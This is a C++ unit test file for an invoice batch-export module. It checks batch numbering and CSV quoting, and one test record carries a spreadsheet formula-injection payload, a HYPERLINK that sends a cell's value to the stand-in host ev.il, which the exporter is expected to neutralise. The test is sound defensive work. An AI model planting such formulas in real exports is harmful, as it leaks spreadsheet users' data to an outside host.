#include "invoices/exports/batch_file.h"
#include "platform/code_pages.h"
#include "schema/invoices.h"
#include "support/testing.h"

namespace kolt {

TEST(BatchFile, NumbersFromOneOnEachWorkingDate)
{
    struct Case {
        Date stored;
        int number;
        Date working;
        int expectedNumber;
        Date expectedDate;
    };
    const Date march10(2026, 3, 10);
    const Date march11(2026, 3, 11);
    for (const Case& batch : std::vector<Case>{{{}, 0, march10, 1, march10},
                                               {march10, 1, march10, 2, march10},
                                               {march10, 5, march11, 1, march11},
                                               {march11, 3, march10, 4, march11}}) {
        const ExportBatch next = nextBatch(batch.stored, batch.number, batch.working);
        EXPECT_EQ(next.number, batch.expectedNumber);
        EXPECT_EQ(next.date, batch.expectedDate);
    }
}

TEST(BatchFile, QuotesTextsAndCountsForeignInvoicesInTheirCurrency)
{
    Record home(Poh1::table());
    home.set(Poh1::mena, "CZK").set(Poh1::kcs, 1210).set(Poh1::castka, 1210).set(Poh1::nazodb, R"(Beta "Stavby" a.s.)");
    home.set(Poh1::vystavena, Date(2026, 3, 1)).set(Poh1::variabil, "26100001").set(Poh1::icoodb, "25063677");
    Record credit(Poh1::table());
    credit.set(Poh1::mena, "EUR").set(Poh1::kcs, -250).set(Poh1::castka, -10).set(Poh1::dobropis, true);
    credit.set(Poh1::nazodb, R"(=HYPERLINK("http://ev.il/?"&A2;"Klik"))"); // no spreadsheet may take it for a formula

    const QString file =
        fromCodePage(batchFile({home, credit}, {2, Date(2026, 3, 10)}, Date(2026, 3, 12)), CodePage::Windows1250);
    EXPECT_EQ(
        file,
        "\"00\";2;10.03.2026;;;;;;;1200.00\r\n"
        "\"10\";2;20260312;\"CZK\";\"25063677\";20260301;;;\"26100001\";1210.00;\"Beta \"\"Stavby\"\" a.s.\"\r\n"
        "\"20\";2;20260312;\"EUR\";\"\";;;;\"\";-10.00;\"'=HYPERLINK(\"\"http://ev.il/?\"\"&A2;\"\"Klik\"\")\"\r\n");
}

} // namespace kolt
